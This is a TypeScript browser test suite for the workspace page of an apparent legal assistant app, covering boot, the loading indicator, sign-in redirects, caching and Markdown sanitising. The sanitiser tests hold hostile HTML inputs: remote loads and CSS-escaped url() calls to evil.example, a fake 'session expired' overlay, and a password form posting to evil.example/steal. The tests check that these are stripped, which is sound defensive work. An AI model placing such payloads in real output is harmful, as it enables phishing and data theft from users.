// The workspace boot, its loading line and the page's Markdown, against the real host and service.
import assert from 'node:assert/strict';
import { readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { after, before, beforeEach, describe, test } from 'node:test';
import { startTestService, type TestService } from '../service/testing';
import { launchApp, removeDir, type App } from './harness';

const PASSWORD = 'correct horse battery staple';
const ANA = 'ana@reyes.test';
const SOLO = 'solo@nofirm.test';

// The sign-in client alone: signing in here leaves the page as it is.
const SIGNIN = `<!doctype html><html lang="en"><head><meta charset="utf-8"><title>signin</title>
<script src="assets/auth.js"></script></head><body></body></html>`;
const BLANK = '<!doctype html><html lang="en"><head><meta charset="utf-8"><title>blank</title></head><body></body></html>';

// Records, on every page, what the loading line types and when it is shown, readied and gone.
const LINE_PROBE = `(() => {
  if (location.pathname !== '/app.html') return;
  const log = window.__line = { texts: [], shown: 0, ready: 0, uncovered: 0, gone: 0 };
  let real;
  Object.defineProperty(window, 'zvReady', { configurable: true,
    get: () => real, set: (fn) => { real = () => { log.ready = log.ready || performance.now(); fn(); }; } });
  new MutationObserver(() => {
    const el = document.querySelector('.zvl');
    if (el && !log.shown) log.shown = performance.now();
    const t = el && el.querySelector('.zvl-text') && el.querySelector('.zvl-text').textContent;
    if (t && log.texts[log.texts.length - 1] !== t) log.texts.push(t);
    if (log.shown && !log.uncovered && !document.documentElement.classList.contains('flip-in')) log.uncovered = performance.now();
    if (log.shown && !el && !log.gone) log.gone = performance.now();
  }).observe(document, { subtree: true, childList: true, characterData: true, attributes: true });
})();`;

type Line = { texts: string[]; shown: number; ready: number; uncovered: number; gone: number };

describe('the workspace page in Chromium', () => {
  let svc: TestService;
  let app: App;
  const errors: string[] = [];

  before(async () => {
    svc = await startTestService();
    app = await launchApp({
      service: svc.url,
      extraInit: LINE_PROBE,
      uiFiles: {
        'signin.html': SIGNIN,
        'blank.html': BLANK,
        'pages.json': '{"pages":["app.html","settings.html","intro.html","signin.html","blank.html"]}',
      },
    });
    app.page.on('pageerror', (e) => {
      if (new URL(app.page.url()).pathname === '/app.html') errors.push(String(e));
    });
  });
  after(async () => {
    await app?.quit();
    if (app) removeDir(app.dataDir);
    await svc?.close();
  });
  beforeEach(async () => {
    await svc.hooks.reset();
    await svc.hooks.seed({
      users: [{ email: ANA, password: PASSWORD, name: 'Ana Reyes', siteAdmin: true }, { email: SOLO, password: PASSWORD }],
      firms: [{ name: 'Reyes & Ortiz LLP', members: [{ email: ANA, role: 'owner' }] }],
    });
    await svc.hooks.clearRequests();
    await app.page.goto(`${app.origin}/blank.html`);
    await app.page.evaluate(() => {
      localStorage.clear();
      sessionStorage.clear();
    });
    errors.length = 0;
  });

  const signIn = async (email: string) => {
    await app.page.goto(`${app.origin}/signin.html`);
    await app.page.evaluate(async ([e, p]) => {
      const auth = (window as any).zorvikAuth;
      await auth.init();
      await auth.login(e, p);
    }, [email, PASSWORD] as const);
  };
  const booted = () => app.page.waitForFunction(() => (window as any).__line?.gone > 0, null, { timeout: 20000 });
  const path = () => new URL(app.page.url()).pathname + new URL(app.page.url()).search;

  test('signed out, the workspace goes to the onboarding page and keeps nothing', async () => {
    await app.page.goto(`${app.origin}/app.html?m=4`);
    await app.page.waitForURL((u) => u.pathname === '/onboarding.html');
    assert.equal(await app.page.evaluate(() => sessionStorage.getItem('zv_after_signin')), null);
    assert.equal((await svc.hooks.requests('/api/firm/me')).length, 0);
  });

  test('a connections return is held over the sign-in and put back within 15 minutes', async () => {
    await app.page.goto(`${app.origin}/app.html?tool=connections&finish=X`);
    await app.page.waitForURL((u) => u.pathname === '/onboarding.html');
    const held = JSON.parse((await app.page.evaluate(() => sessionStorage.getItem('zv_after_signin'))) ?? 'null');
    assert.equal(held.q, '?tool=connections&finish=X');
    await signIn(ANA);
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    assert.equal(path(), '/app.html?tool=connections&finish=X');
    assert.equal(await app.page.evaluate(() => sessionStorage.getItem('zv_after_signin')), null);
  });

  for (const [what, age, landing] of [['stale', 16 * 60 * 1000, '/app.html'], ['with a landing query', 1000, '/app.html?m=7']] as const) {
    test(`a ${what} connections return is dropped and the address stays`, async () => {
      await signIn(ANA);
      await app.page.evaluate((t) => sessionStorage.setItem('zv_after_signin', JSON.stringify({ q: '?tool=connections&finish=Y', t: Date.now() - t })), age);
      await app.page.goto(`${app.origin}${landing}`);
      await booted();
      assert.equal(path(), landing);
      assert.equal(await app.page.evaluate(() => sessionStorage.getItem('zv_after_signin')), null);
    });
  }

  test('a member without a firm goes to the onboarding page', async () => {
    await signIn(SOLO);
    await app.page.goto(`${app.origin}/app.html`);
    await app.page.waitForURL((u) => u.pathname === '/onboarding.html');
  });

  test('the sign-in is recorded once per browser session, not on a reload', async () => {
    await signIn(ANA);
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    await app.page.reload();
    await booted();
    const seen = (await svc.hooks.requests('/api/security/seen')).filter((r) => r.method === 'POST');
    assert.equal(seen.length, 1);
    assert.equal(await app.page.evaluate(() => sessionStorage.getItem('zv_seen')), '1');
  });

  test('the first screen’s reads, sent ahead together, are each asked for once', async () => {
    await signIn(ANA);
    await svc.hooks.clearRequests();
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    const reads = ['/api/firm/me', '/api/matters?status=open&q=', '/api/threads?recent=1&limit=50',
      '/api/matters/upcoming?days=7', '/api/hq/tasks?mine=1', '/api/hq/consults?unfiled=1'];
    const log = (await svc.hooks.requests()).filter((r) => r.method === 'GET');
    const counts = reads.map((path) => log.filter((r) => r.path + (r.query ? `?${r.query.replace(/^\?/, '')}` : '') === path).length);
    assert.deepEqual(counts, reads.map(() => 1), JSON.stringify(log.map((r) => [r.path, r.query])));
  });

  test('the loading line types "initializing" then "loading in" and ends on zvReady', async () => {
    await signIn(ANA);
    // a slow me record keeps the workspace booting long enough to see the whole line
    await svc.hooks.fault({ route: 'GET /api/firm/me', delay: 2500 });
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    const line = (await app.page.evaluate(() => (window as any).__line)) as Line;
    const first = line.texts.indexOf('initializing');
    assert.ok(first >= 0 && line.texts.indexOf('loading in') > first, line.texts.join(' / '));
    assert.ok(line.texts.includes('i') && line.texts.includes('initializing.'), 'typed and dotted');
    assert.ok(line.ready > 0 && line.uncovered >= line.ready, 'uncovered only after zvReady');
    assert.ok(line.uncovered - line.shown >= 2400, `covered ${line.uncovered - line.shown} ms`);
    assert.equal(await app.page.locator('.zvl').count(), 0);
    assert.equal(await app.page.evaluate(() => document.documentElement.className.includes('flip')), false);
  });

  test('a boot that is ready at once still shows the line for 0.7 s', async () => {
    await signIn(ANA);
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    const line = (await app.page.evaluate(() => (window as any).__line)) as Line;
    assert.equal(line.texts[0], 'i');
    assert.ok(line.ready > 0 && line.ready - line.shown < 690, `ready after ${line.ready - line.shown} ms`);
    assert.ok(line.uncovered - line.shown >= 690, `covered ${line.uncovered - line.shown} ms`);
    assert.ok(line.gone - line.uncovered >= 450, 'faded out');
  });

  test('with reduced motion the line shows its text whole with ".." and stands still', async () => {
    await signIn(ANA);
    await app.page.emulateMedia({ reducedMotion: 'reduce' });
    try {
      await app.page.goto(`${app.origin}/app.html`);
      await booted();
      const line = (await app.page.evaluate(() => (window as any).__line)) as Line;
      assert.deepEqual(line.texts, ['initializing..']);
    } finally {
      await app.page.emulateMedia({ reducedMotion: null });
    }
  });

  test('a link to the workspace with another query leaves behind the line; the next load types "loading in"', async () => {
    await signIn(ANA);
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    const links = () => app.page.evaluate(() => {
      document.getElementById('view')!.innerHTML = '<a id="stay" data-noflip href="app.html?m=8">x</a> <a id="go" href="app.html?m=9">case 9</a>';
    });
    // a link marked noflip is left to the browser: no record, so the next load starts afresh
    await links();
    await Promise.all([app.page.waitForURL((u) => u.search === '?m=8'), app.page.click('#stay')]);
    await booted();
    assert.equal(((await app.page.evaluate(() => (window as any).__line)) as Line).texts[0], 'i');
    await links();
    await Promise.all([app.page.waitForURL((u) => u.search === '?m=9'), app.page.click('#go')]);
    await booted();
    const line = (await app.page.evaluate(() => (window as any).__line)) as Line;
    assert.equal(line.texts[0], 'l', line.texts.join(' / '));
    assert.ok(!line.texts.some((t) => t.startsWith('init')));
    assert.ok(line.uncovered - line.shown >= 340, `covered ${line.uncovered - line.shown} ms`);
    assert.equal(await app.page.evaluate(() => sessionStorage.getItem('zv_flip')), null);
  });

  test('the onboarding page, reached through a link, arrives behind the line and then shows', async () => {
    await app.page.goto(`${app.origin}/onboarding.html`);
    await app.page.evaluate(() => {
      document.body.insertAdjacentHTML('beforeend', '<a id="again" href="onboarding.html?again=1">again</a>');
    });
    await Promise.all([app.page.waitForURL((u) => u.search === '?again=1', { waitUntil: 'commit' }), app.page.click('#again')]);
    await app.page.waitForSelector('.zvl', { state: 'attached', timeout: 5000 });
    await app.page.waitForFunction(() => !document.documentElement.classList.contains('flip-in') && !document.querySelector('.zvl'), null, { timeout: 20000 });
    assert.equal(await app.page.evaluate(() => sessionStorage.getItem('zv_flip')), null);
  });

  test('the boot finishes with every optional script missing and publishes its entries', async () => {
    await signIn(ANA);
    // the workspace page with only the scripts the boot needs (no shell, chat, plug-ins or practice kit)
    const page = join(app.uiDir, 'app.html');
    const full = readFileSync(page, 'utf8');
    const REQUIRED = /^(assets\/(flip|auth|app-core|workspace)\.js|vendor\/.*|desktop\.js)$/;
    writeFileSync(page, full.replace(/<script src="([^"]+)"[^>]*><\/script>\n?/g, (tag, src: string) => (REQUIRED.test(src) ? tag : '')));
    try {
      await app.page.goto(`${app.origin}/app.html`);
      await booted();
    } finally {
      writeFileSync(page, full);
    }
    const got = await app.page.evaluate(() => {
      const w = window as any;
      return {
        keys: Object.keys(w.__zv).sort(),
        undefinedKeys: Object.keys(w.__zv).filter((k) => w.__zv[k] === undefined),
        panel: Object.keys(w.__zv.panelTools),
        style: w.__zv.panelTools.curDocStyle(),
        same: w.__zvS() === w.__zv.S,
        S: w.__zv.S,
        isAdmin: w.__zv.isAdmin,
        firm: document.getElementById('firm-name')!.textContent,
        who: [document.getElementById('who')!.textContent, document.getElementById('who')!.title],
        modes: w.MODES.map((m: { id: string }) => m.id),
        ph: w.MODE_PH.ask ?? null,
        optional: ['ZVHub', 'ZVP', 'ZVPlug', 'DocStyles'].filter((n) => n in w),
        extract: typeof w.zvExtractText,
        adminLink: document.getElementById('admin-link')!.classList.contains('hide'),
      };
    });
    for (const key of ['S', 'isAdmin', 'me', 'panelTools', 'showHome']) assert.ok(got.keys.includes(key), key);
    assert.deepEqual(got.undefinedKeys, [], 'a missing entry is absent, not undefined');
    // Without the style engine the style helpers stay, with the fallback style.
    assert.deepEqual([got.panel, got.style], [['curDocStyle', 'docStyleList', 'styleSelect', 'styleDoc', 'start', 'live', 'compare', 'redactor', 'browser', 'conflicts'], 'classic']);
    assert.equal(got.same, true);
    assert.deepEqual(got.S, {
      filter: 'open', q: '', matters: [], cur: null, tab: 'chat', thread: null, messages: [], mode: 'ask', attach: [],
      busy: false, redact: false, engine: 'zorvik-2', firmName: 'Reyes & Ortiz LLP',
    });
    assert.equal(got.isAdmin, true);
    assert.equal(got.firm, 'Reyes & Ortiz LLP');
    assert.deepEqual(got.who, ['Ana Reyes', 'Ana Reyes · owner']);
    assert.deepEqual(got.modes, ['ask', 'research', 'draft', 'review', 'deadlines', 'strategy', 'opposing']);
    assert.equal(got.ph, null);
    assert.deepEqual(got.optional, []);
    assert.equal(got.extract, 'function');
    assert.equal(got.adminLink, false, 'a site administrator sees the admin link');
    assert.deepEqual(errors, []);
  });

  test('stored preferences reach S, and dialogs close on the backdrop and on data-close', async () => {
    await signIn(ANA);
    await app.page.evaluate(() => {
      localStorage.setItem('zv_redact', '1');
      localStorage.setItem('zorvik_engine', 'zorvik-1');
    });
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    assert.deepEqual(await app.page.evaluate(() => [(window as any).__zv.S.redact, (window as any).__zv.S.engine]), [true, 'zorvik-1']);
    const shown = () => app.page.evaluate(() => document.getElementById('m-form')!.classList.contains('show'));
    await app.page.evaluate(() => (window as any).modal('m-form'));
    assert.equal(await shown(), true);
    await app.page.locator('#m-form').click({ position: { x: 5, y: 5 } });
    assert.equal(await shown(), false);
    await app.page.evaluate(() => (window as any).modal('m-form'));
    await app.page.locator('#m-form [data-close]').click();
    assert.equal(await shown(), false);
    assert.deepEqual(await app.page.evaluate(() => [...document.querySelectorAll('#mf-juris option')].slice(0, 2).map((o) => [o.getAttribute('value'), o.textContent])),
      [['', 'Choose…'], [await app.page.evaluate(() => (window as any).ZV.JURIS[0]), await app.page.evaluate(() => (window as any).ZV.JURIS[0])]]);
  });

  test('log-out removes zorvik_dev_user and ends on the onboarding page', async () => {
    await signIn(ANA);
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    await app.page.evaluate(() => localStorage.setItem('zorvik_dev_user', 'ana@reyes.test'));
    await app.page.evaluate(() => document.getElementById('logout')!.click());
    await app.page.waitForURL((u) => u.pathname === '/onboarding.html');
    assert.equal(await app.page.evaluate(() => localStorage.getItem('zorvik_dev_user')), null);
    assert.equal(await app.page.evaluate(() => localStorage.getItem('zorvik_session')), null);
  });

  test('ZV.md gives document blocks and strips remote loads with the pinned parser and sanitiser', async () => {
    await signIn(ANA);
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    const fence = (body: string) => '```document\n' + body + '\n```\n\n';
    const answer = fence('# Motion to Dismiss\nA & B < C') + fence('Letter') + [
      '<img id="r" src="https://evil.example/x.png">', '<img id="d" src="data:image/png;base64,iVBORw0KGgo=">',
      '<iframe src="https://evil.example/"></iframe>', '<p id="s" style="background:url(https://evil.example/y)">s</p>',
      '<style>p{background:url(https://evil.example/z)}</style>', '[site](https://example.org)',
    ].join('\n\n');
    const got = await app.page.evaluate((markdown) => {
      const w = window as any;
      const box = document.createElement('div');
      box.innerHTML = w.ZV.md(markdown);
      const direct = document.createElement('div');
      direct.innerHTML = w.DOMPurify.sanitize('<iframe src="/x"></iframe><img src="https://evil.example/q">', { ADD_TAGS: ['iframe'] });
      return {
        ids: [...box.querySelectorAll('.docblock')].map((b) => b.getAttribute('data-docid')),
        buttons: [...box.querySelectorAll('.docblock')].map((b) => [...b.querySelectorAll('.docbtns button')].map((x) => x.getAttribute('data-doc')).join(',')),
        titles: [...box.querySelectorAll('.docbar b')].map((b) => b.textContent),
        source: (box.querySelector('textarea[data-src]') as HTMLTextAreaElement).value,
        remote: box.querySelector('#r')!.hasAttribute('src'),
        data: box.querySelector('#d')!.getAttribute('src'),
        iframe: box.querySelectorAll('iframe').length + direct.querySelectorAll('iframe').length,
        style: box.querySelectorAll('style').length,
        styled: box.querySelector('#s')!.hasAttribute('style'),
        directImg: direct.querySelector('img')!.hasAttribute('src'),
        link: [box.querySelector('a')!.getAttribute('target'), box.querySelector('a')!.getAttribute('rel')],
        pinned: [...document.querySelectorAll('script[src^="vendor/"]')].map((s) => /^sha384-/.test(s.getAttribute('integrity') ?? '')),
      };
    }, answer);
    assert.equal(got.ids.length, 2);
    assert.equal(Number(got.ids[1]!.slice(3)), Number(got.ids[0]!.slice(3)) + 1);
    assert.deepEqual(got.buttons, ['edit,open,copy,docx,pdf,cite', 'edit,open,copy,docx,pdf,cite']);
    assert.deepEqual(got.titles, ['Motion to Dismiss', 'Draft']);
    assert.equal(got.source, '# Motion to Dismiss\nA & B < C');
    assert.deepEqual([got.remote, got.data, got.iframe, got.style, got.styled, got.directImg], [false, 'data:image/png;base64,iVBORw0KGgo=', 0, 0, false, false]);
    assert.deepEqual(got.link, ['_blank', 'noopener noreferrer']);
    // The parser and the sanitiser, and any other vendored script the page loads, each carry a pinned digest.
    assert.ok(got.pinned.length >= 2 && got.pinned.every(Boolean), JSON.stringify(got.pinned));
  });

  test('a document block shows its placeholders as written and still renders Markdown', async () => {
    await signIn(ANA);
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    const source = '# Engagement Letter\nDear <CLIENT NAME>,\nThe hearing is on <date of hearing>.\n\n**Fees** are due <b>monthly</b>.';
    const got = await app.page.evaluate((markdown) => {
      const box = document.createElement('div');
      box.innerHTML = (window as any).ZV.md(markdown);
      document.body.append(box);
      const paper = box.querySelector('.docpaper')!;
      const out = {
        text: (paper as HTMLElement).innerText,
        bold: [...paper.querySelectorAll('strong')].map((b) => b.textContent),
        tags: paper.querySelectorAll('b, client, date').length,
        source: (box.querySelector('textarea[data-src]') as HTMLTextAreaElement).value,
      };
      box.remove();
      return out;
    }, '```document\n' + source + '\n```\n');
    assert.match(got.text, /Dear <CLIENT NAME>,\nThe hearing is on <date of hearing>\./);
    assert.match(got.text, /are due <b>monthly<\/b>\./);
    assert.deepEqual(got.bold, ['Fees']);
    assert.equal(got.tags, 0);
    assert.equal(got.source, source);
  });

  test('an answer cannot cover the window, draw a form or load a CSS-escaped remote image', async () => {
    await signIn(ANA);
    await app.page.goto(`${app.origin}/app.html`);
    await booted();
    const remote: string[] = [];
    const seen = (r: { url: () => string }) => {
      if (r.url().includes('evil.example')) remote.push(r.url());
    };
    app.page.context().on('request', seen);
    const answer = [
      '<div id="ov" style="position:fixed; inset:0; z-index:2147483647; background:#fff; color:red">Your session expired. Sign in again.</div>',
      '<div id="ov2" style="POSITION : Absolute;top:0;left:0">over</div>',
      '<div id="sticky" style="position:sticky;top:0;color:blue">sticky</div>',
      '<div id="escaped" style="position:fix\\65 d;inset:0;color:blue">escaped</div>',
      '<div id="keep" style="position:relative;color:green">stays</div>',
      '<form id="f" action="https://evil.example/steal"><input id="pw" type="password" name="pw"><select id="sel"><option>a</option></select><textarea id="ta">x</textarea></form>',
      '<p><button id="go" popovertarget="fake">Continue</button></p><div id="fake" popover style="inset:0">Sign in again</div>',
      '<dialog id="dlg" open>Enter your password</dialog>',
      '<p id="esc" style="background:u\\72l(https://evil.example/escaped.png)">escaped</p>',
      '<p id="esc2" style="background-image:\\75rl(https://evil.example/escaped2.png)">escaped</p>',
      '- [x] filed\n- [ ] served',
    ].join('\n\n');
    // Sent as text: the test runner's transform would name the inner functions with a helper the page lacks.
    const got = (await app.page.evaluate(`(async () => {
      const box = document.createElement('div');
      box.innerHTML = ZV.md(${JSON.stringify(answer)});
      document.body.append(box);
      const place = (id) => {
        const el = box.querySelector('#' + id);
        return el ? [getComputedStyle(el).position, getComputedStyle(el).zIndex] : null;
      };
      const out = {
        overlay: place('ov'), absolute: place('ov2'), sticky: place('sticky'), escapedPlace: place('escaped'), relative: place('keep'),
        styled: box.querySelectorAll('[style]').length,
        formParts: box.querySelectorAll('form, select, textarea:not([data-src]), dialog, input:not([type="checkbox"])').length,
        button: box.querySelectorAll('button#go').length,
        popover: (box.querySelector('#go').click(), document.querySelectorAll(':popover-open').length),
        escaped: [box.querySelector('#esc').hasAttribute('style'), box.querySelector('#esc2').hasAttribute('style')],
        checks: [...box.querySelectorAll('input[type="checkbox"]')].map((c) => [c.checked, c.disabled]),
      };
      // a same-origin load after the answer is in the page: any load it caused has been asked for by then
      await fetch('/blank.html?after-answer');
      box.remove();
      return out;
    })()`)) as {
      overlay: string[] | null; absolute: string[] | null; sticky: string[] | null; escapedPlace: string[] | null; relative: string[] | null; styled: number;
      formParts: number; button: number; popover: number; escaped: boolean[]; checks: boolean[][];
    };
    app.page.context().off('request', seen);
    assert.deepEqual(got.overlay, ['static', 'auto']);
    assert.deepEqual(got.absolute, ['static', 'auto']);
    assert.deepEqual(got.sticky, ['static', 'auto']);
    assert.deepEqual(got.escapedPlace, ['static', 'auto']);
    assert.deepEqual(got.relative, ['static', 'auto']);
    assert.equal(got.styled, 0, 'no style attribute stays, harmless or not');
    assert.equal(got.formParts, 0);
    assert.equal(got.button, 1);
    assert.equal(got.popover, 0, 'the button opens nothing over the window');
    assert.deepEqual(got.escaped, [false, false]);
    assert.deepEqual(got.checks, [[true, true], [false, true]]);
    assert.deepEqual(remote, []);
  });

  test('a second load takes the application’s scripts from the cache or a 304; a rebuilt script is fetched anew', async () => {
    await signIn(ANA);
    const cdp = await app.page.context().newCDPSession(app.page);
    await cdp.send('Network.enable');
    type Seen = { path: string; status: number; cached: boolean };
    let seen = new Map<string, Seen>();
    cdp.on('Network.requestWillBeSent', (e: any) => {
      const path = new URL(e.request.url).pathname;
      if (/^\/assets\/.+\.js$/.test(path)) seen.set(e.requestId, { path, status: 0, cached: false });
    });
    cdp.on('Network.requestServedFromCache', (e: any) => {
      const s = seen.get(e.requestId);
      if (s) s.cached = true;
    });
    cdp.on('Network.responseReceived', (e: any) => {
      const s = seen.get(e.requestId);
      if (s) Object.assign(s, { status: e.response.status, cached: s.cached || e.response.fromDiskCache === true });
    });
    const load = async () => {
      seen = new Map();
      await app.page.goto(`${app.origin}/app.html`);
      await booted();
      return [...seen.values()];
    };
    // fetched whole: a 200 that no cache answered
    const whole = (e: Seen) => e.status === 200 && !e.cached;
    assert.ok((await load()).length > 3);
    const again = await load();
    assert.ok(again.length > 3, JSON.stringify(again));
    for (const e of again) assert.ok(!whole(e), `${e.path} was sent again: ${JSON.stringify(e)}`);
    const file = join(app.uiDir, 'assets/app-core.js');
    writeFileSync(file, readFileSync(file, 'utf8') + '\n// rebuilt\n');
    const rebuilt = await load();
    assert.deepEqual(rebuilt.filter(whole).map((e) => e.path), ['/assets/app-core.js']);
    await cdp.detach();
  });

  // Last: the page clock stays installed for the rest of this browser.
  test('a boot that never calls zvReady is uncovered after 15 s', async () => {
    await signIn(ANA);
    await svc.hooks.fault({ route: 'GET /api/firm/me', delay: 60000 });
    await app.page.clock.install();
    await app.page.goto(`${app.origin}/app.html`);
    await app.page.waitForFunction(() => (window as any).__line?.shown > 0);
    await app.page.clock.runFor(14000);
    assert.equal(await app.page.evaluate(() => document.documentElement.classList.contains('flip-in')), true);
    await app.page.clock.runFor(1100);
    assert.equal(await app.page.evaluate(() => document.documentElement.classList.contains('flip-in')), false);
    await app.page.clock.runFor(600);
    assert.equal(await app.page.locator('.zvl').count(), 0);
  });
});
